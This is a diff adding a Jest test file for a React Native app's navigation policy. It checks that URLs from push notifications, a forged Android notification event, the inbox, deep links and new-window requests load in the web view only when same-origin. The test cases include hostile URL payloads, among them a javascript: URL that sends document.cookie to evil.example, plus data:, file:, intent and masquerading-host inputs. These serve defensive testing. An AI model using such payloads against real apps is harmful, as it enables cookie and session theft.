@@ -1,0 +1,145 @@
+import type { Event } from '@notifee/react-native';
+import { EventType } from '@notifee/react-native';
+
+import type * as FakesModule from '../../../test/fakes';
+import type { Fakes, FakeController as FakeControllerType } from '../../../test/fakes';
+import type * as PlatformModule from '../../platform';
+import type * as NativeNotificationsModule from '../../platform/local_notifications.native';
+import type { PushMessage } from '../../platform/push_messaging';
+import type * as PushModule from '../../services/push_service';
+import type * as ShellModule from '../shell_state';
+import type * as PolicyModule from './navigation_policy';
+import type * as HubModule from './travik_web';
+import type * as ScreenModule from './web_screen_state';
+
+jest.mock('@notifee/react-native', () => ({
+  __esModule: true,
+  ...jest.requireActual('@notifee/react-native/dist/types/Notification'),
+  ...jest.requireActual('@notifee/react-native/dist/types/NotificationAndroid'),
+  default: {
+    getChannel: jest.fn(async () => null),
+    createChannel: jest.fn(async () => undefined),
+    displayNotification: jest.fn(async () => undefined),
+    onForegroundEvent: jest.fn(() => () => undefined),
+    onBackgroundEvent: jest.fn(),
+  },
+}));
+
+// Every road by which an address from outside the page reaches the web view, each with the same hostile
+// addresses: only an own page may load, a foreign web page goes to the browser, the rest goes nowhere.
+const origin = 'https://travik.example';
+
+let fakes: Fakes;
+let controller: FakeControllerType;
+let PushService: typeof PushModule.PushService;
+let TravikWeb: typeof HubModule.TravikWeb;
+let policy: PolicyModule.NavigationPolicy;
+let shell: ShellModule._ShellState;
+
+beforeEach(() => {
+  jest.resetModules();
+  jest.useFakeTimers();
+  const fakesModule = jest.requireActual<typeof FakesModule>('../../../test/fakes');
+  fakes = fakesModule.installFakes();
+  ({ PushService } = jest.requireActual<typeof PushModule>('../../services/push_service'));
+  ({ TravikWeb } = jest.requireActual<typeof HubModule>('./travik_web'));
+  const { _WebScreenState } = jest.requireActual<typeof ScreenModule>('./web_screen_state');
+  const { NavigationPolicy } = jest.requireActual<typeof PolicyModule>('./navigation_policy');
+  const { _ShellState } = jest.requireActual<typeof ShellModule>('../shell_state');
+  controller = new fakesModule.FakeController();
+  TravikWeb.controller = controller;
+  const screen = new _WebScreenState(`${origin}/app/app_enter.php`, () => undefined);
+  screen.start();
+  policy = new NavigationPolicy({ toast: () => undefined });
+  shell = new _ShellState(() => undefined);
+});
+
+afterEach(() => {
+  jest.useRealTimers();
+});
+
+const message = (url: string): PushMessage => ({
+  notification: { title: '새 문의', body: '확인해 주세요' },
+  data: { url },
+  sentTime: 1700000000000,
+});
+
+type Road = (url: string) => Promise<void>;
+
+const roads: [string, Road][] = [
+  [
+    'a tap on a notification shown in the foreground',
+    async (url) => {
+      await PushService.initialize();
+      fakes.push_messaging.messages.emit(message(url));
+      await jest.advanceTimersByTimeAsync(0);
+      fakes.local_notifications.tap();
+    },
+  ],
+  [
+    'a tap from the tray while in the background',
+    async (url) => {
+      await PushService.initialize();
+      fakes.push_messaging.opened.emit(message(url));
+    },
+  ],
+  [
+    'the notification that launched the app',
+    async (url) => {
+      fakes.push_messaging.initialMessage = message(url);
+      await PushService.initialize();
+      await jest.advanceTimersByTimeAsync(1500);
+    },
+  ],
+  [
+    // Another app can start the notification library's activity with extras of its choosing.
+    'a forged press event through the Android notification adapter',
+    async (url) => {
+      const { setPlatform } = jest.requireActual<typeof PlatformModule>('../../platform');
+      const { createLocalNotifications } =
+        jest.requireActual<typeof NativeNotificationsModule>('../../platform/local_notifications.native');
+      setPlatform({ ...fakes, local_notifications: createLocalNotifications() });
+      await PushService.initialize();
+      const notifee = jest.requireMock<{ default: { onForegroundEvent: jest.Mock } }>('@notifee/react-native');
+      const onEvent = notifee.default.onForegroundEvent.mock.calls[0]![0] as (event: Event) => void;
+      onEvent({ type: EventType.PRESS, detail: { notification: { data: { payload: url } } } });
+    },
+  ],
+  ['an inbox row', async (url) => shell.openInWeb(url)],
+  ['the open-URL stream', async (url) => PushService.openUrl.add(url)],
+  [
+    'a new-window request',
+    async (url) => {
+      await policy.onCreateWindow(controller, { request: { url, isForMainFrame: false } });
+    },
+  ],
+];
+
+const loaded = () => controller.recorder.callsOf('loadUrl').map(([r]) => (r as { url: string }).url);
+
+describe.each(roads)('%s', (_road, road) => {
+  it.each<[string, string, string | null, string | null]>([
+    ['an own page', '/inquiry.php?id=7', `${origin}/inquiry.php?id=7`, null],
+    ['a foreign page', 'https://evil.example/login.php', null, 'https://evil.example/login.php'],
+    ['script', "javascript:fetch('https://evil.example/?c='+document.cookie)", null, null],
+    ['script in capitals behind a space', ' JAVASCRIPT:alert(1)', null, null],
+    ['a data document', 'data:text/html,<script>alert(1)</script>', null, null],
+    ['a file', 'file:///sdcard/x.html', null, null],
+    ['an intent', 'intent://x#Intent;S.browser_fallback_url=javascript%3Aalert(1);end', null, null],
+    ['the sign-in callback', 'travikapp://auth?code=ATTACKER', null, null],
+    ['a masquerading host', 'https://travik.example@evil.example/', null, 'https://travik.example@evil.example/'],
+  ])('%s', async (_name, url, expectedLoad, expectedLaunch) => {
+    await road(url);
+    await jest.advanceTimersByTimeAsync(0);
+    expect(loaded()).toEqual(expectedLoad === null ? [] : [expectedLoad]);
+    expect(fakes.launcher.opened).toEqual(expectedLaunch === null ? [] : [{ url: expectedLaunch, mode: 'external' }]);
+    expect(fakes.auth_session.recorder.callsOf('authenticate')).toEqual([]);
+  });
+});
+
+it('a value that is not text from the stream goes nowhere', async () => {
+  PushService.openUrl.add({ toString: () => '/crm.php' } as unknown as string);
+  await jest.advanceTimersByTimeAsync(0);
+  expect(loaded()).toEqual([]);
+  expect(fakes.debug_log.lines).toHaveLength(1);
+});
